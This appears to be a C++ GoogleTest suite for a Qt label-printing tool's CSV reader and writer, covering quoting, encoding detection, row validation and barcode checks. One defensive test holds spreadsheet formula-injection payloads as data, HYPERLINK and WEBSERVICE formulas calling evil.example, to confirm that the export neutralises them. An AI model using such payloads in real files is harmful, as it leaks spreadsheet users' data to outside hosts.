// Reading and writing record files: encodings, separators, quoting, and the
// refusal of bad rows with their line and column.
#include "store/LabelCsv.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <QFile>
#include <QProcess>
#include <QStringEncoder>
#include <QTemporaryDir>

#include "store/dataUnit1.h"

namespace {

// Gives empty bytes when Qt has no GB18030 encoder. Callers assert non-empty, so such a run fails
// instead of comparing empty input.
QByteArray Gb18030(const QString &text) {
  QStringEncoder encoder("GB18030");
  if (!encoder.isValid()) return QByteArray();
  return encoder.encode(text);
}

TEST(CsvTable, QuotedFieldsWithSeparatorsQuotesAndLineBreaks) {
  const QString text = QStringLiteral(
      "a,b,c\r\n"
      "\"x,1\",\"say \"\"hi\"\"\",\"two\r\nlines\"\r\n"
      "plain,,last\n"
      "\"\",\"\"\"\",\"end\"");
  const store::CsvTable t = store::ParseCsv(text);
  ASSERT_EQ(t.rows.size(), 4u);
  EXPECT_EQ(t.separator, QLatin1Char(','));
  EXPECT_EQ(t.rows[1].fields, (QStringList{"x,1", "say \"hi\"", "two\r\nlines"}));
  EXPECT_EQ(t.rows[2].line, 4) << "the row after a quoted line break starts on file line 4";
  EXPECT_EQ(t.rows[2].fields, (QStringList{"plain", "", "last"}));
  // "" is an empty field and """" is one quote character.
  EXPECT_EQ(t.rows[3].fields, (QStringList{"", "\"", "end"}));
}

TEST(CsvTable, TabsAndEncodingsFoundWithoutAsking) {
  // The comma in the second field stays in it, which is only true if tab is chosen as the
  // separator.
  const QString text = QStringLiteral("模板名\t品名(第三行)\r\n衬衣\t品名:衬衣,棉\r\n");
  struct {
    QByteArray bytes;
    const char *encoding;
  } cases[] = {
      {text.toUtf8(), "UTF-8"},
      {QByteArray("\xEF\xBB\xBF") + text.toUtf8(), "UTF-8"},
      {Gb18030(text), "GB18030"},
  };
  // The three cases are plain UTF-8, UTF-8 after a BOM, and GB18030. A BOM is still reported as
  // "UTF-8" and must not end up in the first field.
  for (const auto &c : cases) {
    ASSERT_FALSE(c.bytes.isEmpty());
    const store::CsvTable t = store::ReadCsv(c.bytes);
    EXPECT_EQ(t.encoding.toStdString(), c.encoding);
    EXPECT_EQ(t.separator, QLatin1Char('\t'));
    ASSERT_EQ(t.rows.size(), 2u);
    EXPECT_EQ(t.rows[1].fields, (QStringList{"衬衣", "品名:衬衣,棉"}));
  }
}

TEST(CsvTable, UnclosedQuoteNamesItsLine) {
  try {
    store::ParseCsv(QStringLiteral("a,b\n1,2\n3,\"open\nmore"));
    FAIL() << "an unclosed quote was accepted";
  } catch (const std::exception &e) {
    EXPECT_NE(QString::fromUtf8(e.what()).indexOf(QStringLiteral("第 3 行")), -1) << e.what();
  }
}

TEST(LabelCsv, BadRowsAreRefusedWithLineAndColumn) {
  // Exactly one character over the stored-text limit.
  const QString longText(store::kMaxStoredTextLength + 1, QChar(u'长'));
  const QByteArray bytes = QStringLiteral(
                               "模板名,条形码数据,打印数量,打印\n"
                               "好,6901028095884,3,Y\n"
                               "坏,123,abc,N\n"
                               "长,%1,1,N\n"
                               "多,1,100001,N\n"
                               "记,1,2,maybe\n")
                               .arg(longText)
                               .toUtf8();
  const store::LabelCsvResult r = store::ReadLabelCsv(bytes, "类");
  ASSERT_EQ(r.errors.size(), 4) << r.errors.join("\n").toStdString();
  EXPECT_TRUE(r.errors[0].startsWith("第 3 行“打印数量”")) << r.errors[0].toStdString();
  EXPECT_TRUE(r.errors[1].startsWith("第 4 行：“条形码数据”最多 255 个字符"))
      << r.errors[1].toStdString();
  EXPECT_TRUE(r.errors[2].startsWith("第 5 行“打印数量”")) << r.errors[2].toStdString();
  EXPECT_TRUE(r.errors[3].startsWith("第 6 行“打印”")) << r.errors[3].toStdString();
}

TEST(LabelCsv, HeadersByCaptionOrColumnNameAndDefaults) {
  // Headers here are column names in any letter case, not captions.
  const QByteArray bytes =
      "DEMONAME,barcode,Danjain,bintype,printzan\n"
      "t1,,price:1,,\n"
      ",,,,\n"
      "t2,123,,cat,7\n";
  const store::LabelCsvResult r = store::ReadLabelCsv(bytes, QString());
  ASSERT_TRUE(r.errors.isEmpty()) << r.errors.join("\n").toStdString();
  ASSERT_EQ(r.records.size(), 2u) << "the empty row is skipped";
  // The first row has no bintype and the category argument is empty, so the caller must ask for
  // one.
  EXPECT_TRUE(r.needsCategory) << "the first row has no category and none was given";
  EXPECT_EQ(r.records[0][store::lcBarcode], "-") << "an empty cell is an empty line, \"-\"";
  EXPECT_EQ(r.records[0][store::lcLabdi], "-");
  EXPECT_EQ(r.records[1][store::lcBintype], "cat");
  EXPECT_EQ(r.records[1].printzan, 7);
  // No "打印" column, so the file does not say which records to print.
  EXPECT_FALSE(r.hasPrintColumn);
}

TEST(LabelCsv, UnknownColumnIsRefusedByName) {
  // One unknown header refuses the whole file, so the valid data row gives no record either.
  const store::LabelCsvResult r = store::ReadLabelCsv("模板名,价格\n1,2\n", "c");
  ASSERT_EQ(r.errors.size(), 1);
  EXPECT_NE(r.errors[0].indexOf("价格"), -1) << r.errors[0].toStdString();
  EXPECT_TRUE(r.records.empty());
}

TEST(LabelCsv, WrittenFileReadsBackTheSameRecords) {
  store::LabelRecord a;
  a.yesprn = true;
  a.printzan = 12;
  // The values include a comma, quotes, CRLF, edge spaces and the empty line "-", and each must
  // survive export and import exactly. The loop indexes them by c - lcDemoName, so the array needs
  // one entry for each column from lcDemoName on.
  const char *values[] = {
      "模板,1", "6901028095884", "标题\"引号\"", "-",           "品名:衬衣\r\n第二行",
      "型号",   " 空格 ",        "产地",         "单价:¥12.50", "成衣类"};
  for (int c = store::lcDemoName; c < store::kLabelColumnCount; ++c)
    a.text[c] = QString::fromUtf8(values[c - store::lcDemoName]);
  const QByteArray bytes = store::LabelCsvBytes({a});
  // Exported files start with a UTF-8 BOM.
  ASSERT_TRUE(bytes.startsWith("\xEF\xBB\xBF"));
  // Every column is compared below, so the default category "other" must not replace any text the
  // record carries.
  const store::LabelCsvResult r = store::ReadLabelCsv(bytes, "other");
  ASSERT_TRUE(r.errors.isEmpty()) << r.errors.join("\n").toStdString();
  ASSERT_EQ(r.records.size(), 1u);
  for (int c = store::lcDemoName; c < store::kLabelColumnCount; ++c)
    EXPECT_EQ(r.records[0].text[c], a.text[c]) << store::kLabelColumns[c].field;
  EXPECT_TRUE(r.records[0].yesprn);
  EXPECT_EQ(r.records[0].printzan, 12);
}

// --- files that are no record files ----------------------------------------

TEST(CsvFile, OnlyRegularFilesOfAtMost64MbAreRead) {
  QTemporaryDir dir;
  ASSERT_TRUE(dir.isValid());
  const QString fifo = dir.filePath("pipe.csv");
  ASSERT_EQ(mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
  // A sparse file: 64 MB and one byte in size, no blocks on the disk.
  const QString big = dir.filePath("big.csv");
  {
    QFile f(big);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    // One byte past the limit with no data written, so the check must go by file size, not by
    // bytes read.
    ASSERT_TRUE(f.resize(store::kCsvMaxFileBytes + 1));
  }
  const QString small = dir.filePath("small.csv");
  {
    QFile f(small);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write("demoName\nx\n");
  }
  struct {
    QString path;
    const char *says;  // nullptr: read
  } cases[] = {
      {"/dev/zero", "不是普通文件"},  // would grow without end
      {fifo, "不是普通文件"},         // no writer: would wait for ever
      {dir.path(), "不是普通文件"},
      {big, "超过 64 MB"},
      {dir.filePath("missing.csv"), "无法读取文件"},
      {small, nullptr},
  };
  // Every refused path gives exactly one error and no records; only the small file reads, as one
  // record.
  for (const auto &c : cases) {
    const store::LabelCsvResult r = store::ReadLabelCsvFile(c.path, "类");
    if (!c.says) {
      EXPECT_TRUE(r.errors.isEmpty()) << r.errors.join("\n").toStdString();
      EXPECT_EQ(r.records.size(), 1u);
      continue;
    }
    ASSERT_EQ(r.errors.size(), 1) << c.path.toStdString();
    EXPECT_TRUE(r.errors[0].contains(c.says)) << r.errors[0].toStdString();
    EXPECT_TRUE(r.records.empty());
  }
}

TEST(LabelCsv, ReadingStopsAtTheRecordCap) {
  QByteArray bytes = "demoName\n";
  for (int i = 0; i < 10; ++i) bytes += "t" + QByteArray::number(i) + "\n";
  const store::LabelCsvResult r = store::ReadLabelCsv(bytes, "类", 4);
  ASSERT_EQ(r.errors.size(), 1) << r.errors.join("\n").toStdString();
  EXPECT_TRUE(r.errors[0].startsWith("第 6 行：一个文件最多 4 条记录"))
      << r.errors[0].toStdString();
  EXPECT_TRUE(r.records.empty()) << "nothing half-read";
  // A cap of 10 takes all ten records.
  EXPECT_TRUE(store::ReadLabelCsv(bytes, "类", 10).errors.isEmpty());
}

// --- encodings ---------------------------------------------------------------

TEST(CsvTable, MixedEncodingsAreRefusedNamingTheFirstLineThatDoesNotFit) {
  const QByteArray utf8Rows =
      QStringLiteral("衬衣,品名:衬衣\n裤子,品名:裤子\n帽子,产地:本地服装厂\n").toUtf8();
  const QByteArray gbRows =
      Gb18030(QStringLiteral("衬衣,品名:衬衣\n裤子,品名:裤子\n帽子,产地:本地服装厂\n"));
  ASSERT_FALSE(gbRows.isEmpty());
  struct {
    QByteArray bytes;
    const char *says;  // the start of the message
    const char *why;
  } cases[] = {
      {"a,b\n" + utf8Rows + Gb18030(QStringLiteral("鞋子,单价:28\n")) + utf8Rows,
       "第 5 行的编码是 GB18030", "one GBK row in a UTF-8 file"},
      {"a,b\r\n" + gbRows + QStringLiteral("中文的一行,品名:衬衣\r\n").toUtf8() + gbRows,
       "第 5 行的编码是 UTF-8", "one UTF-8 row in a GBK file"},
      {"\xEF\xBB\xBF"
       "a,b\n" +
           utf8Rows + "x,\xFF\xFE\n",
       "第 5 行：文件既不是 UTF-8 也不是 GB18030", "a UTF-8 BOM and bytes that are no UTF-8"},
      {"a,b\n" + utf8Rows + "x\ry,\x80\x80\n", "第 6 行：文件既不是 UTF-8 也不是 GB18030",
       "a line in neither, after UTF-8 lines and a CR alone"},
  };
  for (const auto &c : cases) {
    try {
      store::ReadCsv(c.bytes);
      ADD_FAILURE() << "accepted: " << c.why;
    } catch (const std::exception &e) {
      // Only the start of each message is compared.
      EXPECT_TRUE(QString::fromUtf8(e.what()).startsWith(QString::fromUtf8(c.says)))
          << c.why << ": " << e.what();
    }
  }
  // Either encoding alone is read as it is, a UTF-8 line with an even
  // number of Chinese characters (valid GB18030 bytes too) included.
  EXPECT_EQ(store::ReadCsv("a,b\n" + utf8Rows + QStringLiteral("中文,-\n").toUtf8()).encoding,
            "UTF-8");
  const store::CsvTable gb = store::ReadCsv("a,b\n" + gbRows + "x,\xA3\xA4\n");
  EXPECT_EQ(gb.encoding, "GB18030");
  // The last GB18030 pair must decode to the character this line expects.
  EXPECT_EQ(gb.rows.back().fields, (QStringList{"x", "￥"}));
}

// --- cells as spreadsheets and labels take them -----------------------------

TEST(LabelCsv, FormulaCellsAreExportedAsTextAndImportedExactly) {
  // Each value as stored, and whether the export quotes it as text.
  struct {
    const char *value;
    // Whether the export puts an apostrophe before the value so that a spreadsheet keeps it as
    // text.
    bool quoted;
  } cases[] = {
      {"=HYPERLINK(\"http://evil.example/?d=\"&C3,\"点此\")", true},
      {"=WEBSERVICE(\"http://evil.example/\")", true},
      {"+86 138 0000 0000", true},
      {"-2+3", true},
      {"@SUM(A1:A9)", true},
      {"\t=1+1", true},
      {"\r=1+1", true},
      {"'=1+1", true},  // would otherwise read back as "=1+1"
      {"''@x", true},
      {"-5", false},  // a plain number is no formula
      {"+3.20", false},
      {"-", false},  // the empty line
      {"'quoted", false},
      {"单价:28", false},
  };
  std::vector<store::LabelRecord> records;
  for (const auto &c : cases) {
    store::LabelRecord r;
    // Every column is first set to "-", so only the two columns under test carry the case's value.
    for (int col = store::lcDemoName; col < store::kLabelColumnCount; ++col) r.text[col] = "-";
    r.text[store::lcCName] = QString::fromUtf8(c.value);
    r.text[store::lcBintype] = QString::fromUtf8(c.value);
    records.push_back(r);
  }
  const QByteArray bytes = store::LabelCsvBytes(records);
  // What a spreadsheet sees: the cells as Python's csv module splits them.
  QProcess py;
  // utf-8-sig drops the BOM, and newline='' keeps the CR inside cells. The script prints cells 6
  // and 11 of each data row, which the test takes as the two columns set above.
  py.start("python3", {"-c",
                       "import csv,io,sys,json\n"
                       "text=sys.stdin.buffer.read().decode('utf-8-sig')\n"
                       "rows=list(csv.reader(io.StringIO(text,newline='')))\n"
                       "print(json.dumps([[r[6],r[11]] for r in rows[1:]],ensure_ascii=False))"});
  // Without python3 the test is skipped, not failed.
  if (!py.waitForStarted()) GTEST_SKIP() << "python3 is not installed";
  py.write(bytes);
  py.closeWriteChannel();
  ASSERT_TRUE(py.waitForFinished(20000));
  const QString seen = QString::fromUtf8(py.readAllStandardOutput());
  for (const auto &c : cases) {
    const QString v = QString::fromUtf8(c.value);
    // The expected cell gets the apostrophe when quoted, then the escapes json.dumps applies:
    // "\t=1+1" becomes '\\t=1+1 inside ["…", "…"]. The case values are distinct, so each pair must
    // appear exactly once.
    QString cell = c.quoted ? "'" + v : v;
    cell.replace("\\", "\\\\").replace("\"", "\\\"").replace("\t", "\\t").replace("\r", "\\r");
    EXPECT_EQ(seen.count("[\"" + cell + "\", \"" + cell + "\"]"), 1)
        << "the cell of " << c.value << " in " << seen.toStdString();
  }
  // Import must remove the apostrophe the export added, yet leave "'quoted", which the export did
  // not prefix, as it is.
  const store::LabelCsvResult back = store::ReadLabelCsv(bytes, "x");
  ASSERT_TRUE(back.errors.isEmpty()) << back.errors.join("\n").toStdString();
  ASSERT_EQ(back.records.size(), records.size());
  for (size_t i = 0; i < records.size(); ++i) {
    EXPECT_EQ(back.records[i][store::lcCName], records[i][store::lcCName]);
    EXPECT_EQ(back.records[i][store::lcBintype], records[i][store::lcBintype]);
  }
}

TEST(LabelCsv, SemicolonsInLabelTextsBecomeFullWidth) {
  // ";" separates the parts of a label: a price "单价:28;会员:25" must not
  // print as the price "会员:25". The category is never printed and keeps
  // its name. A barcode "6901;ABC" printed the code 6901 and a line "ABC":
  // it is refused, as the grid refuses it.
  const store::LabelCsvResult r = store::ReadLabelCsv(
      "条形码数据,品名(第三行),单价(最后行),分类\n6901,a;b;c,单价:28;会员:25,成;衣\n", "x");
  ASSERT_TRUE(r.errors.isEmpty()) << r.errors.join("\n").toStdString();
  ASSERT_EQ(r.records.size(), 1u);
  EXPECT_EQ(r.records[0][store::lcCName], "a；b；c");
  EXPECT_EQ(r.records[0][store::lcDanjain], "单价:28；会员:25");
  EXPECT_EQ(r.records[0][store::lcBintype], "成;衣");
  // A semicolon in a barcode is an error, not a conversion; the full message is pinned.
  const store::LabelCsvResult code = store::ReadLabelCsv("模板名,条形码数据\na,6901;ABC\n", "x");
  ASSERT_EQ(code.errors.size(), 1);
  EXPECT_EQ(code.errors[0], "第 2 行：“条形码数据”里不能有分号“;”（分号用来分隔标签的各部分）。");
}

TEST(LabelCsv, TextsFollowTheOneRuleForStoredTexts) {
  // The grid and the editor took 63 and 66 characters that the import
  // refused: the import takes what the rule allows, and the export of any
  // such record reads back.
  store::LabelRecord a;
  for (int c = store::lcDemoName; c < store::kLabelColumnCount; ++c) a.text[c] = "-";
  a.text[store::lcCName] = QString(63, QChar(u'品'));
  a.text[store::lcCandi] = QString(66, QChar('x'));
  // The emoji is two UTF-16 units, so this text is 256 units long but 255 characters and must be
  // accepted: the limit counts characters.
  a.text[store::lcDanjain] = QString(store::kMaxStoredTextLength - 1, QChar('9')) + "😀";
  const store::LabelCsvResult back = store::ReadLabelCsv(store::LabelCsvBytes({a}), "x");
  ASSERT_TRUE(back.errors.isEmpty()) << back.errors.join("\n").toStdString();
  EXPECT_EQ(back.records[0][store::lcDanjain], a[store::lcDanjain]);
  EXPECT_EQ(back.records[0][store::lcCName], a[store::lcCName]);

  // 256 characters of one BMP character, one over the limit.
  a.text[store::lcCxinho] = QString(store::kMaxStoredTextLength + 1, QChar(u'型'));
  const store::LabelCsvResult refused = store::ReadLabelCsv(store::LabelCsvBytes({a}), "x");
  ASSERT_EQ(refused.errors.size(), 1);
  EXPECT_EQ(refused.errors[0],
            "第 2 行：" + store::StoredTextProblem("cxinho", a[store::lcCxinho]));
  // The literal pins the caption and both counts in the message that StoredTextProblem builds.
  EXPECT_EQ(refused.errors[0], "第 2 行：“型号(第四行)”最多 255 个字符，这段文字有 256 个。");
}

TEST(LabelCsv, BarcodesASpreadsheetChangedAreRefusedOrWarnedAbout) {
  struct {
    const char *code;
    const char *error;    // start of the refusal, or nullptr
    const char *warning;  // part of the warning, or nullptr
  } cases[] = {
      {"6.90103E+12", "第 2 行“条形码数据”：“6.90103E+12”是表格软件改成科学计数法的数字", nullptr},
      {"\"6,90103E+12\"", "第 2 行“条形码数据”：“6,90103E+12”", nullptr},
      {"1E+12", "第 2 行“条形码数据”", nullptr},
      {"69010280958", nullptr,
       "“69010280958”有 11 位数字，商品条码应是 8、12 或 13 位：可能是表格软件去掉了开头的 0"},
      {"123", nullptr, "有 3 位数字"},
      {"6901028095884", nullptr, nullptr},
      {"036000291450", nullptr, nullptr},
      {"96385074", nullptr, nullptr},
      {"ABC-123E+4", nullptr, nullptr},
      {"-", nullptr, nullptr},
  };
  for (const auto &c : cases) {
    const store::LabelCsvResult r =
        store::ReadLabelCsv(QByteArray("barcode\n") + c.code + "\n", "x");
    if (c.error) {
      ASSERT_EQ(r.errors.size(), 1) << c.code;
      EXPECT_TRUE(r.errors[0].startsWith(QString::fromUtf8(c.error))) << r.errors[0].toStdString();
      // Every refusal tells the user to set the cells to "文本".
      EXPECT_TRUE(r.errors[0].contains("设为“文本”")) << r.errors[0].toStdString();
      continue;
    }
    EXPECT_TRUE(r.errors.isEmpty()) << c.code << ": " << r.errors.join("\n").toStdString();
    if (c.warning) {
      ASSERT_EQ(r.warnings.size(), 1) << c.code;
      EXPECT_TRUE(r.warnings[0].startsWith("第 2 行“条形码数据”")) << r.warnings[0].toStdString();
      EXPECT_TRUE(r.warnings[0].contains(QString::fromUtf8(c.warning)))
          << r.warnings[0].toStdString();
    } else {
      EXPECT_TRUE(r.warnings.isEmpty()) << c.code << ": " << r.warnings.join("\n").toStdString();
    }
  }
}

TEST(LabelCsv, CellsQuotedInMessagesAreCut) {
  // A 10 MB cell, to show that messages quote only its start.
  const QByteArray huge(10 * 1024 * 1024, 'z');
  const store::LabelCsvResult r =
      store::ReadLabelCsv("打印," + huge + "\n", "x");  // an unknown column name of 10 MB
  ASSERT_EQ(r.errors.size(), 1);
  EXPECT_LT(r.errors[0].size(), 200) << r.errors[0].left(300).toStdString();
  // The quoted cell is cut to kCsvQuotedLength characters followed by an ellipsis.
  EXPECT_TRUE(r.errors[0].contains(QString(store::kCsvQuotedLength, 'z') + "…"));
  // Each data row puts the huge cell in a different column (print flag, count, barcode), giving
  // one error per row, each under 200 characters.
  const store::LabelCsvResult rows =
      store::ReadLabelCsv("打印,打印数量,模板名,条形码数据\n" + huge + ",1,a,1\nY," + huge +
                              ",b,1\nY,1,c," + huge + "\n",
                          "x");
  ASSERT_EQ(rows.errors.size(), 3) << rows.errors.join("\n").left(2000).toStdString();
  for (const QString &e : rows.errors) EXPECT_LT(e.size(), 200) << e.left(300).toStdString();
}

}  // namespace
